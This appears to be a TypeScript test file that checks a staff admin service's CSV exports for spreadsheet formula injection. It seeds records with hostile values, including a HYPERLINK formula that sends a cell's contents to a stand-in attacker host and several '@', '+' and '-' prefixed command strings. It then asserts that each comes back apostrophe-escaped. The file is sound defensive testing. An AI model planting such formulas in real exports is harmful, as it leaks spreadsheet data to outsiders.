// Every staff CSV export, over HTTP, with hostile text in the records it writes: no cell may
// reach a spreadsheet as a formula.
import { describe, expect, it } from 'vitest';
import { adminStore, STAFF_ADMIN_EMAIL } from '../adminStore';
import { parseCsv } from './adminCodes';
import { staffTestHarness } from './staffTestSupport';

const staff = staffTestHarness();
const { call, asStaffAdmin } = staff;

const HOSTILE = '=HYPERLINK("http://evil.example/?"&A1,"Open")';
const PLAIN_NUMBER = /^[+-]?\d+(?:[.,]\d+)?$/;

/** The cells a spreadsheet would take for a formula. */
const liveFormulas = (rows: string[][]) =>
  rows.flat().filter((cell) => /^[=+\-@\t\r]/.test(cell) && !PLAIN_NUMBER.test(cell));

async function download(path: string): Promise<string[][]> {
  const response = await fetch(`${staff.service.url}/${path}`, {
    headers: { Authorization: `Bearer ${staff.token}` },
  });
  expect(response.status).toBe(200);
  expect(response.headers.get('content-type')).toContain('text/csv');
  return parseCsv(await response.text());
}

describe('the staff CSV exports', () => {
  it('write a hostile name in the users and applicants exports as text', async () => {
    // The staff store seeds the applicants when first read.
    adminStore(staff.service.ctx.state);
    const user = staff.service.ctx.state.findUserByEmail('applicant.pending@havlen.test')!;
    user.firstName = HOSTILE;
    user.lastName = '@SUM(1+1)*cmd';
    user.email = '+1-cmd@havlen.test';
    await asStaffAdmin();
    const users = await download('v1/admin/users/export?reason=audit');
    expect(users).toContainEqual([user.id, "'+1-cmd@havlen.test", `'${HOSTILE}`, "'@SUM(1+1)*cmd"]);
    const applicants = await download('v1/admin/users/ai-scribe-program/export?reason=audit');
    expect(applicants.map((row) => row[0])).toContain("'+1-cmd@havlen.test");
    expect(liveFormulas(users)).toEqual([]);
    expect(liveFormulas(applicants)).toEqual([]);
  });

  it('writes a hostile template name in the user-templates export as text', async () => {
    await asStaffAdmin();
    const owner = staff.service.ctx.state.findUserByEmail(STAFF_ADMIN_EMAIL)!;
    const templates = adminStore(staff.service.ctx.state).templates;
    const now = new Date().toISOString();
    templates.set(owner.id, [
      ...(templates.get(owner.id) ?? []),
      { id: 'tpl-hostile', name: HOSTILE, type: 'User', archivedAt: null, updatedAt: now } as never,
    ]);
    const rows = await download('v1/admin/content/templates/user-templates-export?reason=audit');
    expect(rows.find((row) => row[0] === 'tpl-hostile')?.[1]).toBe(`'${HOSTILE}`);
    expect(liveFormulas(rows)).toEqual([]);
  });

  it('writes a hostile code and description in the codes export as text', async () => {
    await asStaffAdmin();
    const csv = `code,description,category,fee\n"@A1",${JSON.stringify(HOSTILE).replace(/\\"/g, '""')},-cmd,-12.50\n`;
    const imported = await call('POST', 'v1/admin/codes/billing/import?province=ON', {
      csv,
      reason: 'Schedule update',
    });
    expect(imported.status).toBe(200);
    const rows = await download('v1/admin/codes/billing/export?province=ON');
    expect(rows.find((row) => row[0] === "'@A1")?.slice(0, 4)).toEqual([
      "'@A1",
      `'${HOSTILE}`,
      "'-cmd",
      '-12.50',
    ]);
    expect(liveFormulas(rows)).toEqual([]);
  });
});
